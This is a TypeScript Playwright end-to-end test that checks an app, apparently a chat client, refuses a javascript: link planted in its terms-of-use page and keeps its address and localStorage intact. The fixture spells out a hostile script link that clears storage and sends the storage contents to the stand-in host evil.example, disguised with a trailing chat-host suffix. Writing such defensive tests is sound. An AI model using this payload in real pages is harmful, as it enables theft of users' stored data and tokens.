import assert from 'node:assert/strict';
import { test } from 'node:test';

import { expectAccessible } from './support/a11y';
import { E2eHarness } from './support/harness';

const harness = E2eHarness.forThisFile();

const kEvilHost = 'evil.example';
/** A script link that would read the page's storage and send it away; it names the chat host at its end. */
const kScriptLink =
  `javascript:window.__leaked=true;localStorage.clear();` +
  `fetch('https://${kEvilHost}/?s='+encodeURIComponent(JSON.stringify(Object.entries(localStorage))))//line.me`;
const kTermsWithScriptLink =
  '<!DOCTYPE html><html><head><meta charset="utf-8"><title>Terms</title></head><body>' +
  '<h1>Terms of use and Privacy policy</h1>' +
  `<p>Please <a href="${kScriptLink.replace(/"/g, '&quot;')}">read the house rules</a> before you go on.</p>` +
  '</body></html>';

/** The page's storage as a comparable text. */
const storageOf = (page: import('playwright-core').Page): Promise<string> =>
  page.evaluate(() => JSON.stringify(Object.entries(window.localStorage).sort(([a], [b]) => a.localeCompare(b))));

test('a script link in a shown page is refused: the app keeps its page, its address and its storage', async () => {
  await harness.resetBackend('default');
  const context = await harness.newContext();
  const errors: string[] = [];
  const sentAway: string[] = [];
  const opened: string[] = [];
  try {
    await context.route('**/web/terms-of-use/**', (route) =>
      route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: kTermsWithScriptLink }),
    );
    context.on('request', (request) => {
      if (request.url().includes(kEvilHost)) sentAway.push(request.url());
    });
    const page = await context.newPage();
    context.on('page', (other) => opened.push(other.url()));
    page.on('pageerror', (error) => errors.push(`pageerror: ${error.message}`));
    page.on('console', (message) => {
      if (message.type() === 'error') errors.push(`console: ${message.text()}`);
    });

    await page.goto(`${harness.web.url}/terms-of-use`);
    const link = page.getByText('read the house rules');
    await link.waitFor({ state: 'visible' });
    await page.evaluate(() => window.localStorage.setItem('journey.probe', 'kept'));
    const address = page.url();
    const storage = await storageOf(page);

    await expectAccessible(page, 'the terms of use page');
    await link.click();
    await page.getByText('This link could not be opened.').first().waitFor({ state: 'visible' });

    assert.equal(page.url(), address);
    assert.equal(await storageOf(page), storage);
    assert.equal(await page.evaluate(() => (window as unknown as { __leaked?: boolean }).__leaked), undefined);
    assert.equal(await page.getByTestId('termsOfUse.page').count(), 1);
    assert.deepEqual(sentAway, []);
    assert.deepEqual(opened, []);
    assert.deepEqual(errors, []);
  } catch (error) {
    const page = context.pages()[0];
    if (page) await harness.screenshot(page, 'link-safety-failed').catch(() => undefined);
    throw error;
  } finally {
    await context.close();
  }
});
